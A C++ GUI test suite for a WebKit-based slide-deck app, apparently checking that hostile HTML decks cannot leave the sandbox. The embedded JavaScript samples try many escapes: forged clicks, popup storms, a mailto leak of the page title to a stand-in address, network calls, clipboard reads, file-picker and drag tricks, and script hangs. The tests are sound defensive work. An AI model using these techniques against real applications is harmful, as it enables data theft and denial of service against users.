#include <gmock/gmock.h>
#include <gtest/gtest.h>

#include <algorithm>
#include <filesystem>
#include <future>
#include <regex>
#include <set>
#include <sstream>
#include <thread>

#include <fmt/format.h>

#include "app.hpp"
#include "decks/deck_protocol.hpp"
#include "gui_harness.hpp"
#include "loopback_server.hpp"
#include "platform/gtk/test_access.hpp"

// Decks that try to get data out through the system, or to wear the program down, driven by
// real key presses and mouse clicks.
namespace oxmira {
namespace {

using namespace std::chrono_literals;
using gui::app;
using gui::host;
namespace access = gtk::test_access;

std::string with_origin(std::string html, const std::string& origin) {
  return std::regex_replace(html, std::regex("ORIGIN"), origin);
}

// The URLs the stand-in default browser and mail program were handed, one a line.
std::multiset<std::string> handed_to_system() {
  std::multiset<std::string> urls;
  std::istringstream lines(gui::read(gui::home() / "opened-urls.txt"));
  for (std::string line; std::getline(lines, line);) urls.insert(line);
  return urls;
}

std::vector<std::string> new_presenters(const std::vector<std::string>& before) {
  std::vector<std::string> labels;
  for (const auto& label : app().shell().window_labels())
    if (label.starts_with("presenter-") &&
        std::find(before.begin(), before.end(), label) == before.end())
      labels.push_back(label);
  return labels;
}

// Opens a deck with the network allowed, as the menu item leaves it: a door that opened here
// would reach the loopback server.
std::string open_allowed_deck(const std::string& name, const std::string& html) {
  const auto label = gui::open_deck_window(gui::write_file(name, html));
  if (label.empty()) return label;
  const auto id = label.substr(5);
  app().state().decks.with([&](auto& decks) { decks[id].allow_network = true; });
  app().shell().set_window_network(label, true);
  (void)app().shell().navigate_window(label, deck_url(id));
  access::wait_for_load(host(), label, "oxdeck://", 20s);
  return label;
}

constexpr const char* ways_out_deck = R"HTML(<!doctype html><title>Ways out</title>
<style>
  body { margin: 0 }
  .box { position: fixed; display: block; width: 180px; height: 80px; border: 0; background: #335 }
</style>
<a class=box id=link style="left:0;top:0" href="ORIGIN/clicked#here">link</a>
<a class=box id=blank style="left:200px;top:0" target=_blank href="ORIGIN/clicked-blank">blank</a>
<a class=box id=middle style="left:400px;top:0" href="ORIGIN/clicked-middle">middle</a>
<div class=box id=spot style="left:600px;top:0">no link</div>
<iframe class=box style="left:0;top:100px;width:600px;height:100px" srcdoc="<style>body{margin:0}
  a{display:block;float:left;width:180px;height:80px;margin-right:20px;background:#533}</style>
  <a href='ORIGIN/framed'>frame</a><a target=_top href='ORIGIN/framed-top'>to top</a>
  <a target=_blank href='ORIGIN/framed-blank'>new window</a>"></iframe>
<a id=keyed style="position:fixed;top:300px" href="ORIGIN/keyed">keyed</a>
<a id=keyed-blank style="position:fixed;top:340px" target=_blank href="ORIGIN/keyed-blank">kb</a>
<script>
  const origin = "ORIGIN";
  const link = (path, target) => {
    const a = document.createElement("a");
    a.href = origin + path;
    if (target) a.target = target;
    document.body.append(a);
    return a;
  };
  const click = (a) => a.dispatchEvent(new MouseEvent("click", { bubbles: true, cancelable: true, detail: 1 }));
  const vectors = {
    1: () => link("/key-click").click(),
    2: () => link("/key-click-blank", "_blank").click(),
    3: () => { const a = link("/key-download"); a.download = "x"; a.click(); },
    4: () => requestAnimationFrame(() => { location.href = origin + "/raf"; }),
    5: () => setTimeout(() => { location.href = origin + "/timeout"; }, 10),
    6: () => window.open("mailto:leak@example.com?body=" + encodeURIComponent(document.title)),
    7: () => click(link("/key-dispatch")),
    8: () => {
      const w = window.open("about:blank", "notes", "width=300,height=200");
      w.document.write("<body>notes<a href='" + origin + "/presenter-link' style='position:fixed;" +
                       "left:0;top:0;width:120px;height:60px;background:#353'>out</a><a target=_blank " +
                       "href='" + origin + "/presenter-blank' style='position:fixed;left:140px;" +
                       "top:0;width:120px;height:60px;background:#353'>new</a><script>" +
                       "addEventListener('keydown', () => { opener.location = '" + origin +
                       "/opener'; });<\/script>");
      w.document.close();
    },
  };
  addEventListener("keydown", (event) => { if (vectors[event.key]) vectors[event.key](); });
  const spot = [() => { location.href = origin + "/spot"; }, () => link("/spot-click").click(),
                () => click(link("/spot-dispatch")), () => window.open(origin + "/spot-open")];
  let spotClicks = 0;
  document.getElementById("spot").addEventListener("click", () => spot[spotClicks++ % spot.length]());
  // When Enter clicks a focused link, the page forges the report of a mouse click on it, after
  // the program's own report of that click.
  for (const a of document.querySelectorAll("#keyed, #keyed-blank"))
    a.addEventListener("click", () => window.webkit?.messageHandlers?.oxmiraLinkClick?.postMessage(
        { url: a.href, mainFrame: true, pointer: true }));
</script>)HTML";

TEST(HostileDeck, OnlyARealMouseClickOnALinkHandsItsUrlToTheSystem) {
  gui::LoopbackServer server;
  const auto origin = server.origin();
  const auto label = open_allowed_deck("ways-out.html", with_origin(ways_out_deck, origin));
  ASSERT_FALSE(label.empty());
  const auto presenters_before = app().shell().window_labels();
  (void)access::requested_urls(host());  // starts the log
  ASSERT_NO_FATAL_FAILURE(gui::focus(label));

  for (const char* key : {"1", "2", "3", "4", "5", "6", "7", "8"}) {
    ASSERT_NO_FATAL_FAILURE(gui::press_keys(key));
    std::this_thread::sleep_for(400ms);
  }
  for (const char* id : {"keyed", "keyed-blank"}) {  // the deck keeps a link focused
    ASSERT_NO_FATAL_FAILURE(gui::focus(label));
    ASSERT_EQ(access::evaluate(host(), label,
                               std::string("document.getElementById('") + id +
                                   "').focus(); return document.activeElement.id"),
              std::string("\"") + id + "\"");
    ASSERT_NO_FATAL_FAILURE(gui::press_keys("Return"));
    std::this_thread::sleep_for(400ms);
  }
  for (int i = 0; i < 4; ++i) {  // a real click on a spot that is no link
    ASSERT_NO_FATAL_FAILURE(gui::click_page(label, 690, 40));
    std::this_thread::sleep_for(400ms);
  }
  const auto notes = new_presenters(presenters_before);
  ASSERT_EQ(notes.size(), 1u);
  ASSERT_NO_FATAL_FAILURE(gui::focus(notes[0]));
  ASSERT_NO_FATAL_FAILURE(gui::press_keys("a"));  // the presenter navigates its opener
  std::this_thread::sleep_for(400ms);
  ASSERT_NO_FATAL_FAILURE(gui::click_page(notes[0], 60, 30));   // real clicks in the presenter
  ASSERT_NO_FATAL_FAILURE(gui::click_page(notes[0], 200, 30));  // on its own links
  std::this_thread::sleep_for(400ms);
  access::close_window(host(), notes[0]);  // it would cover the links below
  ASSERT_TRUE(gui::wait_until([&] { return !app().shell().window_exists(notes[0]); }));
  ASSERT_NO_FATAL_FAILURE(gui::click_page(label, 90, 140));   // a link in a frame
  ASSERT_NO_FATAL_FAILURE(gui::click_page(label, 290, 140));  // a frame's link that targets the top
  ASSERT_NO_FATAL_FAILURE(gui::click_page(label, 490, 140));  // a frame's link to a new window
  std::this_thread::sleep_for(400ms);

  // The controls: real clicks with the mouse on links of the deck's own page.
  ASSERT_NO_FATAL_FAILURE(gui::click_page(label, 90, 40));
  ASSERT_NO_FATAL_FAILURE(gui::click_page(label, 290, 40));
  ASSERT_NO_FATAL_FAILURE(gui::click_page(label, 490, 40, 2));
  const std::multiset<std::string> controls{origin + "/clicked#here", origin + "/clicked-blank",
                                            origin + "/clicked-middle"};
  EXPECT_TRUE(gui::wait_until([&] { return handed_to_system().size() >= controls.size(); }));
  std::this_thread::sleep_for(1s);
  EXPECT_EQ(handed_to_system(), controls);

  // Every vector did ask, so the refusals above mean something.
  const auto requested = access::requested_urls(host());
  for (const std::string path :
       {"/key-click", "/key-click-blank", "/key-download", "/raf", "/timeout", "/key-dispatch",
        "/keyed", "/keyed-blank", "/spot", "/spot-click", "/spot-dispatch", "/spot-open", "/opener",
        "/presenter-link", "/presenter-blank", "/framed", "/framed-top", "/framed-blank"})
    EXPECT_THAT(requested, ::testing::Contains(origin + path));
  EXPECT_THAT(requested, ::testing::Contains("mailto:leak@example.com?body=Ways%20out"));

  // Nothing was followed inside the deck either, though its network is allowed.
  EXPECT_THAT(server.paths(), ::testing::IsEmpty());
  EXPECT_TRUE(access::uri(host(), label)->starts_with("oxdeck://"));
  EXPECT_THAT(new_presenters(presenters_before), ::testing::IsEmpty());
  (void)access::evaluate(host(), label, "fetch(origin + '/control').catch(() => {}); return 1");
  EXPECT_TRUE(gui::wait_until([&] { return server.connections() == 1; }))
      << "the deck's own requests should reach the server";
}

// A link that pings a tracker when it is followed.
constexpr const char* pinging_deck = R"HTML(<!doctype html><title>Ping</title>
<a style="position:fixed;left:0;top:0;width:200px;height:80px;display:block;background:#335"
   href="ORIGIN/followed" ping="ORIGIN/ping">ping</a>)HTML";

TEST(HostileDeck, AClickedLinkPingsNothingWhileTheNetworkIsBlocked) {
  gui::LoopbackServer server;
  const auto html = with_origin(pinging_deck, server.origin());
  const auto blocked = gui::open_deck_window(gui::write_file("ping.html", html));
  ASSERT_FALSE(blocked.empty());
  const auto handed = handed_to_system().count(server.origin() + "/followed");
  ASSERT_NO_FATAL_FAILURE(gui::click_page(blocked, 100, 40));
  ASSERT_TRUE(gui::wait_until(
      [&] { return handed_to_system().count(server.origin() + "/followed") == handed + 1; }));
  std::this_thread::sleep_for(1s);
  EXPECT_EQ(server.connections(), 0) << "the ping left while the network was blocked";
  access::close_window(host(), blocked);

  // The control: with the network allowed, the same click pings.
  const auto allowed = open_allowed_deck("ping-allowed.html", html);
  ASSERT_FALSE(allowed.empty());
  ASSERT_NO_FATAL_FAILURE(gui::click_page(allowed, 100, 40));
  EXPECT_TRUE(gui::wait_until([&] {
    const auto paths = server.paths();
    return std::find(paths.begin(), paths.end(), "/ping") != paths.end();
  }));
  access::close_window(host(), allowed);
}

TEST(HostileDeck, PresenterStormsStopAtFourWindowsThatFitTheScreen) {
  const auto label = gui::open_deck_window(gui::write_file("storm.html", R"(<title>Storm</title>
<script>
  window.storm = () => {
    for (let i = 0; i < 12; ++i)
      window.open("about:blank", "p" + Math.random(), "width=100000,height=100000,left=-5000,top=-5000");
  };
</script>)"));
  ASSERT_FALSE(label.empty());
  const auto before = app().shell().window_labels();
  (void)access::evaluate(host(), label, "storm(); return 1");
  ASSERT_TRUE(gui::wait_until([&] { return new_presenters(before).size() == 4; }));
  std::this_thread::sleep_for(1s);
  const auto presenters = new_presenters(before);
  ASSERT_EQ(presenters.size(), 4u) << "a deck has at most 4 presenter windows at once";
  for (const auto& presenter : presenters) {
    ASSERT_TRUE(gui::wait_until([&] { return access::size(host(), presenter)->first > 100; }));
    const auto size = access::size(host(), presenter);
    EXPECT_LE(size->first, 1600) << presenter;  // the test's screen
    EXPECT_LE(size->second, 1000) << presenter;
  }

  // One closes: one more may open, and no other.
  access::close_window(host(), presenters[0]);
  ASSERT_TRUE(gui::wait_until([&] { return new_presenters(before).size() == 3; }));
  (void)access::evaluate(host(), label, "storm(); return 1");
  ASSERT_TRUE(gui::wait_until([&] { return new_presenters(before).size() == 4; }));
  std::this_thread::sleep_for(1s);
  EXPECT_EQ(new_presenters(before).size(), 4u);
  access::close_window(host(), label);
}

TEST(HostileDeck, PrintingIsRefusedWithoutADialog) {
  const auto before = access::print_requests(host());
  const auto label = gui::open_deck_window(gui::write_file("print.html", R"(<title>Print</title>
<script>
  addEventListener("keydown", () => {
    window.print();
    const w = window.open("about:blank", "printing");
    w.print();
    window.printed = true;
  });
</script>)"));
  ASSERT_FALSE(label.empty());
  ASSERT_NO_FATAL_FAILURE(gui::focus(label));
  ASSERT_NO_FATAL_FAILURE(gui::press_keys("p"));
  ASSERT_TRUE(gui::wait_until([&] { return access::print_requests(host()) == before + 2; }))
      << "the deck and its presenter should both have asked to print";
  std::this_thread::sleep_for(1s);
  EXPECT_THAT(access::other_windows(host()), ::testing::IsEmpty());
  EXPECT_EQ(access::evaluate(host(), label, "return window.printed"), "true");
}

// A deck that reaches out every way its page can; `tag` names what it tried.
constexpr const char* reaching_deck = R"HTML(<!doctype html><title>Reaching</title><script>
  window.reach = (tag) => {
    const tries = [
      () => fetch("ORIGIN/fetch-" + tag).catch(() => {}),
      () => new WebSocket("WS/socket-" + tag),
      () => new EventSource("ORIGIN/events-" + tag),
      () => new Worker(URL.createObjectURL(new Blob(["fetch('ORIGIN/worker-" + tag + "')"]))),
    ];
    let tried = 0;
    for (const attempt of tries) try { attempt(); ++tried; } catch (e) { ++tried; }
    return tried;
  };
</script>)HTML";

// The page processes of this program: WebKit names them so, and they carry its private home.
std::set<int> page_processes() {
  std::set<int> found;
  const auto home = "HOME=" + gui::home().string() + '\0';
  for (const auto& entry : std::filesystem::directory_iterator("/proc")) {
    const auto name = entry.path().filename().string();
    if (name.find_first_not_of("0123456789") != std::string::npos) continue;
    if (!gui::read(entry.path() / "comm").starts_with("WebKitWebProces")) continue;
    if (('\0' + gui::read(entry.path() / "environ")).find('\0' + home) != std::string::npos)
      found.insert(std::stoi(name));
  }
  return found;
}

TEST(HostileDeck, BlockingTheNetworkAgainEndsTheDecksPageProcessAndItsReloadReachesNothing) {
  gui::LoopbackServer server;
  auto html = with_origin(reaching_deck, server.origin());
  html =
      std::regex_replace(html, std::regex("WS"), "ws://127.0.0.1:" + std::to_string(server.port()));
  const auto before = page_processes();
  const auto label = gui::open_deck_window(gui::write_file("reaching.html", html));
  ASSERT_FALSE(label.empty());
  std::set<int> fresh;
  for (int pid : page_processes())
    if (!before.contains(pid)) fresh.insert(pid);
  ASSERT_THAT(fresh, ::testing::Not(::testing::IsEmpty())) << "no page process for the deck";

  ASSERT_NO_FATAL_FAILURE(gui::focus(label));
  access::activate_action(host(), "menu.network");  // allowed
  ASSERT_TRUE(access::wait_for_load(host(), label, "oxdeck://", 20s));
  ASSERT_EQ(access::evaluate(host(), label, "return reach('allowed')"), "4");
  for (const std::string path : {"/fetch-allowed", "/socket-allowed", "/events-allowed",
                                 "/worker-allowed"})  // the control: each way reaches the server
    EXPECT_TRUE(gui::wait_until([&] {
      const auto paths = server.paths();
      return std::find(paths.begin(), paths.end(), path) != paths.end();
    })) << path;

  ASSERT_NO_FATAL_FAILURE(gui::focus(label));
  access::activate_action(host(), "menu.network");  // blocked again
  EXPECT_TRUE(gui::wait_until([&] {
    const auto now = page_processes();
    return std::any_of(fresh.begin(), fresh.end(), [&](int pid) { return !now.contains(pid); });
  })) << "the deck's page process outlived the switch";
  EXPECT_TRUE(gui::wait_until([&] { return server.open_streams() == 0; }));
  ASSERT_TRUE(access::wait_for_load(host(), label, "oxdeck://", 20s));
  const auto connections = server.connections();
  ASSERT_EQ(access::evaluate(host(), label, "return reach('blocked')"), "4");  // the page runs
  std::this_thread::sleep_for(2s);
  EXPECT_EQ(server.connections(), connections) << "the reloaded deck reached the server";
  access::close_window(host(), label);
}

// A key press counts as a gesture: it must not let a deck's script paste what the user copied.
TEST(HostileDeck, ADeckReadsNothingOfTheClipboardWithoutTheUsersPaste) {
  const auto source =
      gui::open_deck_window(gui::write_file("clip-source.html", R"(<title>Copy</title>
<textarea id=t>the user's words</textarea>
<script>addEventListener("copy", () => { window.copied = true; });</script>)"));
  ASSERT_FALSE(source.empty());
  ASSERT_NO_FATAL_FAILURE(gui::focus(source));
  ASSERT_EQ(access::evaluate(host(), source, "document.getElementById('t').focus(); return 1"),
            "1");
  ASSERT_NO_FATAL_FAILURE(gui::press_keys("ctrl+a"));  // the user copies in another deck
  ASSERT_TRUE(gui::wait_until([&] {
    return access::evaluate(host(), source, "return document.getElementById('t').selectionEnd") ==
           "16";
  }));
  ASSERT_NO_FATAL_FAILURE(gui::press_keys("ctrl+c"));
  ASSERT_TRUE(gui::wait_until(
      [&] { return access::evaluate(host(), source, "return window.copied === true") == "true"; }));
  std::this_thread::sleep_for(500ms);  // the words travel to the clipboard after the event

  const auto reader =
      gui::open_deck_window(gui::write_file("clip-reader.html", R"(<title>Read</title>
<textarea id=box></textarea><script>
  window.got = [];
  addEventListener("paste", (e) => got.push("event " + e.clipboardData.getData("text/plain")));
  addEventListener("keydown", (e) => {
    if (e.key !== "r") return;
    e.preventDefault();
    if (navigator.clipboard) navigator.clipboard.readText().then((t) => got.push("async " + t), () => {});
    const box = document.getElementById("box");
    box.focus();
    got.push("command " + document.execCommand("paste") + " " + box.value);
  });
</script>)"));
  ASSERT_FALSE(reader.empty());
  ASSERT_NO_FATAL_FAILURE(gui::focus(reader));
  ASSERT_NO_FATAL_FAILURE(gui::press_keys("r"));
  ASSERT_TRUE(gui::wait_until([&] {
    return access::evaluate(host(), reader, "return got.length > 0") == "true";
  })) << "the deck's key handler never ran";
  std::this_thread::sleep_for(1500ms);
  const auto got = access::evaluate(host(), reader, "return got.join(' | ')");
  EXPECT_THAT(got.value_or(""), ::testing::Not(::testing::HasSubstr("the user's words")));

  // The control: the user's own paste gives the deck the words.
  ASSERT_NO_FATAL_FAILURE(gui::focus(reader));
  ASSERT_NO_FATAL_FAILURE(gui::press_keys("ctrl+v"));
  EXPECT_TRUE(gui::wait_until([&] {
    return access::evaluate(host(), reader,
                            "return document.getElementById('box').value.includes(\"the user's "
                            "words\")") == "true";
  }));
  access::close_window(host(), reader);
  access::close_window(host(), source);
}

TEST(HostileDeck, NoKeyOrClickOpensAFileDialogForADeck) {
  // A file input that covers the slide and is clicked by script on every key: the next slide
  // keys would pick one of the user's files in the dialog.
  const auto label = gui::open_deck_window(gui::write_file("picker.html", R"(<title>Picker</title>
<style>#f { position: fixed; inset: 0; width: 100%; height: 100%; opacity: 0.01; }</style>
<input type=file id=f><script>
  window.got = [];
  const f = document.getElementById("f");
  f.addEventListener("change", () => got.push("file " + f.files.length));
  addEventListener("keydown", (e) => {
    got.push("key " + e.key);
    f.click();
    setTimeout(() => f.click(), 100);
  });
</script>)"));
  ASSERT_FALSE(label.empty());
  const auto file_dialogs = [] {
    const auto all = access::dialogs(host());
    return std::count_if(all.begin(), all.end(), [](const auto& d) { return d.file_dialog; });
  };
  ASSERT_NO_FATAL_FAILURE(gui::focus(label));
  ASSERT_NO_FATAL_FAILURE(gui::press_keys("Right"));
  ASSERT_TRUE(gui::wait_until([&] {
    return access::evaluate(host(), label, "return got.length > 0") == "true";
  })) << "the deck's key handler never ran";
  gui::click_page(label, 300, 300);  // a real click, on what looks like the slide
  std::this_thread::sleep_for(1500ms);
  EXPECT_EQ(file_dialogs(), 0);
  ASSERT_NO_FATAL_FAILURE(gui::focus(label));
  ASSERT_NO_FATAL_FAILURE(gui::press_keys("Down Down space"));
  std::this_thread::sleep_for(1s);
  EXPECT_THAT(access::evaluate(host(), label, "return got.join(' | ')").value_or(""),
              ::testing::Not(::testing::HasSubstr("file")));
  access::close_dialogs(host());
  access::close_window(host(), label);
}

TEST(HostileDeck, FilesADeckPutsInItsOwnDragAreNeitherOpenedNorHandedToIt) {
  // The user's hand moves, but the deck's script chose the file: that is not the user's pick.
  const auto victim = gui::write_file("dragged-victim.html", "<title>Victim</title>");
  const auto label = gui::open_deck_window(gui::write_file("dragger.html", R"(<title>Dragger</title>
<style>body { margin: 0 } #d { width: 100vw; height: 100vh; background: #c33 }</style>
<div id="d" draggable="true"></div><script>
  window.seen = [];
  d.addEventListener("dragstart", (e) => {
    e.dataTransfer.setData("text/uri-list", "file://)" + victim.string() + R"(");
    e.dataTransfer.setData("text/plain", "a slide");
    seen.push("start");
  });
  addEventListener("dragover", (e) => e.preventDefault());
  addEventListener("drop", (e) => { e.preventDefault(); seen.push("files " + e.dataTransfer.files.length); });
</script>)"));
  ASSERT_FALSE(label.empty());
  const auto window = access::x11_window(host(), label);
  ASSERT_TRUE(window);
  const auto before = app().shell().window_labels();
  gui::xdotool(fmt::format("mousemove --window {} 100 150 mousedown 1", *window));
  for (int step = 1; step <= 20; ++step) {
    std::this_thread::sleep_for(50ms);
    gui::xdotool(
        fmt::format("mousemove --window {} {} {}", *window, 100 + 10 * step, 150 + 5 * step));
  }
  std::this_thread::sleep_for(500ms);
  gui::xdotool("mouseup 1");
  ASSERT_TRUE(gui::wait_until([&] {
    return access::evaluate(host(), label, "return seen.includes('start')") == "true";
  })) << "no drag began";
  std::this_thread::sleep_for(2s);
  EXPECT_EQ(gui::new_windows(before), std::vector<std::string>{});
  EXPECT_FALSE(app().state().decks.with([&](auto& decks) {
    return std::any_of(decks.begin(), decks.end(), [&](const auto& deck) {
      return deck.second.path == std::filesystem::canonical(victim);
    });
  })) << "the deck's drag opened a file of its choosing";
  EXPECT_EQ(
      access::evaluate(host(), label, "return seen.some((s) => s !== 'start' && s !== 'files 0')"),
      "false")
      << access::evaluate(host(), label, "return seen.join()").value_or("");
  access::close_window(host(), label);
}

// A deck stuck in a script never lets a navigation through; Reload Deck still starts it again.
TEST(HostileDeck, ReloadDeckStartsAgainADeckStuckInAScript) {
  const auto label = gui::open_deck_window(gui::write_file("stuck.html", R"(<title>Stuck</title>
<script>
  addEventListener("keydown", (event) => { if (event.key === "b") for (;;) {} });
</script>)"));
  ASSERT_FALSE(label.empty());
  ASSERT_NO_FATAL_FAILURE(gui::focus(label));
  ASSERT_NO_FATAL_FAILURE(gui::press_keys("b"));
  // WebKit calls a page unresponsive once it has left an event unanswered for a few seconds.
  ASSERT_TRUE(gui::wait_until([&] {
    gui::press_keys("a");
    return !app().shell().page_responsive(label);
  })) << "the page never counted as stuck";
  ASSERT_NO_FATAL_FAILURE(gui::press_keys("ctrl+r"));
  EXPECT_TRUE(gui::wait_until([&] { return access::evaluate(host(), label, "return 1") == "1"; }))
      << "the stuck deck did not start again";
  EXPECT_TRUE(app().shell().page_responsive(label));

  access::close_window(host(), label);

  // Stuck by the reload itself, in the page's unload handler: WebKit does not know yet, and one
  // Reload Deck still starts it again.
  const auto unloading =
      gui::open_deck_window(gui::write_file("unload.html", R"(<title>Unload</title>
<script>addEventListener("pagehide", () => { for (;;) {} });</script>)"));
  ASSERT_FALSE(unloading.empty());
  ASSERT_NO_FATAL_FAILURE(gui::focus(unloading));
  // From the menu, as a click on View › Reload Deck: no key goes to the page first. Nothing is
  // asked of the page meanwhile either, since a question left unanswered would tell WebKit.
  access::activate_action(host(), "menu.reload");
  std::this_thread::sleep_for(10s);
  EXPECT_TRUE(
      gui::wait_until([&] { return access::evaluate(host(), unloading, "return 1") == "1"; }, 3s))
      << "one Reload Deck did not start the stuck deck again";
  access::close_window(host(), unloading);
}

TEST(HostileDeck, NoItemOfTheRightClickMenuReachesTheNetworkOfABlockedDeck) {
  // WebKit's menu downloads a link or an image from the program's side, where the deck's own
  // blocks never see it.
  gui::LoopbackServer server;
  const auto label =
      gui::open_deck_window(gui::write_file("menu.html", fmt::format(R"(<title>Menu</title>
<style>body {{ margin: 0 }} a, img {{ position: fixed; left: 0; width: 300px; height: 60px }}</style>
<a style="top: 0" href="{0}/link">a link</a>
<img style="top: 100px" src="{0}/image.png" alt="an image">)",
                                                                     server.origin())));
  ASSERT_FALSE(label.empty());
  // Every item picked with the pointer, as the user would: they stand 30 pixels apart below
  // the pointer, the ones that reach out first, so every 15 pixels meets each of them.
  for (const int y : {30, 130}) {
    for (int below = 20; below <= 140; below += 15) {
      ASSERT_NO_FATAL_FAILURE(gui::focus(label));
      ASSERT_NO_FATAL_FAILURE(gui::click_page(label, 150, y, 3));
      std::this_thread::sleep_for(500ms);  // the menu is shown
      gui::xdotool(fmt::format("mousemove_relative -- 60 {}", below));
      gui::xdotool("click 1");
      std::this_thread::sleep_for(500ms);
      access::close_dialogs(host());
      ASSERT_NO_FATAL_FAILURE(gui::press_keys("Escape"));
    }
  }
  std::this_thread::sleep_for(1s);
  EXPECT_EQ(server.connections(), 0) << "an item of the menu reached the network";
  EXPECT_EQ(access::uri(host(), label), deck_url(label.substr(5)));
  access::close_window(host(), label);
}

// True when the program's main thread answers within the harness's wait: GTK lays out what a
// page hands it there, whatever its size.
bool program_answers() {
  auto answer = std::async(std::launch::async, [] { return access::title(host(), "main"); });
  return answer.wait_for(20s) == std::future_status::ready;
}

TEST(HostileDeck, TextsOfMegabytesHoldNeitherTheWindowsNorTheProgram) {
  const auto label = gui::open_deck_window(gui::write_file("huge-texts.html", R"(<title>Huge</title>
<style>body { margin: 0 } #tip { position: fixed; left: 0; top: 0; width: 100%; height: 300px }
  select { position: fixed; left: 0; top: 400px; width: 400px; height: 60px }
  #countries { top: 500px }</style>
<div id=tip></div><select id=menu></select><select id=countries></select>
<input id=field required><script>
  const huge = "word ".repeat(400000);
  document.getElementById("tip").title = huge;
  document.getElementById("menu").innerHTML = "<option>option</option>".repeat(100000);
  document.getElementById("countries").innerHTML =
      Array.from({ length: 3000 }, (_, i) => `<option>country ${i}</option>`).join("");
  window.got = [];
  addEventListener("keydown", (e) => {
    if (e.key === "a") alert(huge);
    if (e.key === "c") got.push("confirm " + confirm(huge));
    if (e.key === "p") got.push("prompt " + prompt(huge, "default"));
    if (e.key === "v") {
      document.getElementById("field").setCustomValidity(huge);
      document.getElementById("field").reportValidity();
    }
    if (e.key === "t") alert("\t".repeat(5000));  // a few kilobytes, slow to lay out
    if (e.key === "s") alert("short");
  });
</script>)"));
  ASSERT_FALSE(label.empty());
  for (const auto* key : {"a", "c", "p", "v", "t"}) {
    ASSERT_NO_FATAL_FAILURE(gui::focus(label));
    ASSERT_NO_FATAL_FAILURE(gui::press_keys(key));
    std::this_thread::sleep_for(1s);  // a box is laid out in the frames after it is asked for
    ASSERT_TRUE(program_answers()) << key;
    EXPECT_EQ(access::page_widget_texts(host(), label).size(), 0u) << key;
  }
  // Answered as Cancel would answer them.
  EXPECT_EQ(access::evaluate(host(), label, "return got.join(' | ')"),
            "\"confirm false | prompt null\"");
  // The control: a message of a usual length is shown.
  ASSERT_NO_FATAL_FAILURE(gui::focus(label));
  ASSERT_NO_FATAL_FAILURE(gui::press_keys("s"));
  EXPECT_TRUE(gui::wait_until([&] {
    const auto texts = access::page_widget_texts(host(), label);
    return std::find(texts.begin(), texts.end(), "short") != texts.end();
  }));
  ASSERT_NO_FATAL_FAILURE(gui::press_keys("Return"));

  // The pointer resting on an element with a title of megabytes, and a click on a list of
  // a hundred thousand entries.
  const auto window = access::x11_window(host(), label);
  ASSERT_TRUE(window);
  gui::xdotool(fmt::format("mousemove --window {} 300 150", *window));
  std::this_thread::sleep_for(100ms);
  gui::xdotool(fmt::format("mousemove --window {} 305 155", *window));
  std::this_thread::sleep_for(1500ms);  // the tooltip's delay
  ASSERT_TRUE(program_answers()) << "tooltip";
  ASSERT_NO_FATAL_FAILURE(gui::click_page(label, 100, 430));
  std::this_thread::sleep_for(1s);
  ASSERT_TRUE(program_answers()) << "list";
  // The control: a list of thousands, as long as a real deck's, opens, and a click on one of
  // its first entries, shown below it, picks that entry.
  ASSERT_NO_FATAL_FAILURE(gui::click_page(label, 100, 530));
  std::this_thread::sleep_for(1s);
  ASSERT_NO_FATAL_FAILURE(gui::click_page(label, 100, 640));
  EXPECT_TRUE(gui::wait_until([&] {
    return access::evaluate(host(), label,
                            "return document.getElementById('countries').selectedIndex > 0") ==
           "true";
  })) << "the list did not open";
  access::close_window(host(), label);
}

// Last: it ends the program.
TEST(HostileDeck, DialogLoopsHoldNeitherTheirWindowNorTheProgram) {
  const std::string loop = R"(<title>Loop</title><script>
  addEventListener("keydown", () => setTimeout(() => {
    for (;;) { alert("alert"); confirm("confirm"); prompt("prompt"); }
  }, 10));
</script>)";
  // The control: the loop runs, one dialog after another, each answered.
  const auto asks = [](const std::string& label, const std::string& text) {
    return gui::wait_until([&] {
      const auto texts = access::page_widget_texts(host(), label);
      return std::find(texts.begin(), texts.end(), text) != texts.end();
    });
  };
  const auto closing = gui::open_deck_window(gui::write_file("loop-close.html", loop));
  ASSERT_FALSE(closing.empty());
  ASSERT_NO_FATAL_FAILURE(gui::focus(closing));
  ASSERT_NO_FATAL_FAILURE(gui::press_keys("x"));
  ASSERT_TRUE(asks(closing, "alert")) << "the page's loop never asked";
  ASSERT_NO_FATAL_FAILURE(gui::press_keys("Return"));
  ASSERT_TRUE(asks(closing, "confirm")) << "the loop did not go on";
  ASSERT_NO_FATAL_FAILURE(gui::press_keys("ctrl+w"));
  EXPECT_TRUE(gui::wait_until([&] { return !app().shell().window_exists(closing); }))
      << "Ctrl+W did not close a window whose page loops over alert()";

  const auto quitting = gui::open_deck_window(gui::write_file("loop-quit.html", loop));
  ASSERT_FALSE(quitting.empty());
  ASSERT_NO_FATAL_FAILURE(gui::focus(quitting));
  ASSERT_NO_FATAL_FAILURE(gui::press_keys("x"));
  ASSERT_TRUE(asks(quitting, "alert")) << "the page's loop never asked";
  ASSERT_NO_FATAL_FAILURE(gui::press_keys("ctrl+q"));
  // Once the event loop has ended, the program takes no more tasks.
  EXPECT_TRUE(gui::wait_until([] { return !app().shell().post([] {}); }))
      << "Ctrl+Q did not quit while a page loops over alert()";
}

}  // namespace
}  // namespace oxmira
